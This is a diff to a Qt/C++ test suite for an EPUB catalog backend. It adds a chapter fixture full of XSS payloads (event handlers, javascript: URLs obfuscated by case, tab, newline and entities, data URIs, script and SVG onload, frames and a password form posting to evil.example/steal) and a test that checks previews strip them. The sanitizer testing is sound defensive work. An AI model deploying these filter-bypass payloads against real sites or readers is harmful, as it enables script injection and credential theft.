@@ -64,6 +64,42 @@ QByteArray prose(const QString &marker)
     return text;
 }
 
+// A chapter that tries to run code or reach a server in whatever client
+// shows its preview, between words that belong in it. Every payload says
+// "alert".
+QByteArray hostileBody()
+{
+    return "<p class=\"first\" onclick=\"alert(1)\" style=\"position:fixed\">"
+           "Plain words stay.</p>\n"
+           "<p onmouseover=\"alert(2)\">Links: "
+           "<a href=\"JaVaScRiPt:alert(3)\">case</a>, "
+           "<a href=\" javascript:alert(4)\">space</a>, "
+           "<a href=\"java&#x09;script:alert(5)\">tab</a>, "
+           "<a href=\"&#x0A;javascript:alert(6)\">newline</a>, "
+           "<a href=\"javascript&colon;alert(7)\">named</a>, "
+           "<a href=\"vbscript:alert(8)\">vb</a>, "
+           "<a href=\"data:text/html,&lt;script&gt;alert(9)&lt;/script&gt;\">data</a>, "
+           "<a href=\"c1.xhtml#note\">inside</a>, "
+           "<a href=\"https://example.org/about\">web</a>.</p>\n"
+           "<p><img src=\"images/cover.png\" alt=\"Cover\" onerror=\"alert(10)\"/>"
+           "<img src=\"https://tracker.example/pixel.png\"/>"
+           "<img src=\"//tracker.example/p.png\"/></p>\n"
+           "<iframe src=\"https://evil.example/\">Words of the frame alert(11)</iframe>\n"
+           "<frameset><frame src=\"https://evil.example/alert(12)\"/></frameset>\n"
+           "<form action=\"https://evil.example/steal\">Password, alert(13): "
+           "<input name=\"pw\" value=\"alert(14)\"/>"
+           "<button onclick=\"alert(15)\">Send</button>"
+           "<textarea>alert(16)</textarea></form>\n"
+           "<object data=\"applet.swf\">Object alert(17)</object>"
+           "<embed src=\"alert(18).swf\"/>\n"
+           "<script>alert(19)</script>"
+           "<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"alert(20)\">"
+           "<text>drawn</text></svg>\n"
+           "<p><font color=\"red\">Red words</font> and "
+           "<em onclick=\"alert(21)\">emphasis</em> stay.</p>\n"
+           "<p>After the frames.</p>";
+}
+
 bool writeFile(const QString &path, const QByteArray &bytes)
 {
     QFile file(path);
@@ -154,6 +190,7 @@ private slots:
     void aListedTitleFindsItsBook();
     void previewIsTheStartOfTheChapter();
     void previewsHeldForClientsThatNeverReadCostLittle();
+    void previewsCarryNothingActive();
 
 private:
     QTemporaryDir m_folder;
@@ -199,6 +236,9 @@ void TestBackendCatalog::initTestCase()
     QVERIFY(writeFile(m_folder.filePath(QStringLiteral("long.epub")),
                       bookBytes(QStringLiteral("Long River"), QStringLiteral("Z"),
                                 {longProse("The long chapter begins.", 12 * 1024 * 1024)})));
+    QVERIFY(writeFile(m_folder.filePath(QStringLiteral("hostile.epub")),
+                      bookBytes(QStringLiteral("Hostile Chapter"), QStringLiteral("Eve Mallory"),
+                                {hostileBody()})));
 
     m_service = std::make_unique<BackendProcess>(QStringLiteral("sqlite"));
     // Memory freed is given back at once: the process's size is what it
@@ -445,6 +485,64 @@ void TestBackendCatalog::previewsHeldForClientsThatNeverReadCostLittle()
              qPrintable(QStringLiteral("%1 KiB -> %2 KiB").arg(before).arg(after)));
     for (const auto &socket : clients)
         QVERIFY(socket->peek(12).startsWith("HTTP/1.1 200"));
+}
+
+void TestBackendCatalog::previewsCarryNothingActive()
+{
+    const Get chapter = get(m_network, m_base, QStringLiteral("/api/book/chapter"),
+                            {{QStringLiteral("b"), QStringLiteral("Hostile Chapter")}});
+    QCOMPARE(chapter.status, 200);
+    const QString html
+        = QJsonDocument::fromJson(chapter.body).object().value(QStringLiteral("html")).toString();
+    QVERIFY2(!html.contains(QLatin1String("alert"), Qt::CaseInsensitive), qPrintable(html));
+    // What remains reads as markup, of harmless elements and attributes.
+    static const QStringList kept
+        = {QStringLiteral("body"), QStringLiteral("p"), QStringLiteral("a"), QStringLiteral("img"),
+           QStringLiteral("em")};
+    QStringList names;
+    QStringList attributes;
+    QStringList links;
+    QXmlStreamReader markup(QStringLiteral("<body>%1</body>").arg(html));
+    while (!markup.atEnd()) {
+        if (markup.readNext() != QXmlStreamReader::StartElement)
+            continue;
+        names << markup.name().toString();
+        for (const QXmlStreamAttribute &attribute : markup.attributes()) {
+            attributes << attribute.qualifiedName().toString();
+            if (attribute.name() == QLatin1String("href")
+                || attribute.name() == QLatin1String("src"))
+                links << attribute.value().toString();
+        }
+    }
+    QVERIFY2(!markup.hasError(), qPrintable(markup.errorString() + QLatin1Char('\n') + html));
+    for (const QString &name : std::as_const(names))
+        QVERIFY2(kept.contains(name), qPrintable(name));
+    attributes.removeDuplicates();
+    attributes.sort();
+    QCOMPARE(attributes,
+             (QStringList {QStringLiteral("alt"), QStringLiteral("class"), QStringLiteral("href"),
+                           QStringLiteral("src")}));
+    QCOMPARE(
+        links,
+        (QStringList {QStringLiteral("c1.xhtml#note"), QStringLiteral("https://example.org/about"),
+                      QStringLiteral("images/cover.png")}));
+    // The words of the page stay, those of frames and forms do not.
+    const QString text = RemoteEpubPresentation::plainTextFromHtml(html);
+    for (const QString &words :
+         {QStringLiteral("Plain words stay."), QStringLiteral("Red words and emphasis stay."),
+          QStringLiteral("After the frames.")})
+        QVERIFY2(text.contains(words), qPrintable(text));
+    // Each link keeps its words, whatever became of its address.
+    QCOMPARE(text.section(QStringLiteral("Links:"), 1)
+                 .section(QStringLiteral("Red"), 0, 0)
+                 .remove(QLatin1Char(','))
+                 .remove(QLatin1Char('.'))
+                 .simplified(),
+             QStringLiteral("case space tab newline named vb data inside web"));
+    for (const QString &words :
+         {QStringLiteral("Words of the frame"), QStringLiteral("Password"), QStringLiteral("Send"),
+          QStringLiteral("Object"), QStringLiteral("drawn")})
+        QVERIFY2(!text.contains(words), qPrintable(text));
 }
 
 QTEST_GUILESS_MAIN(TestBackendCatalog)
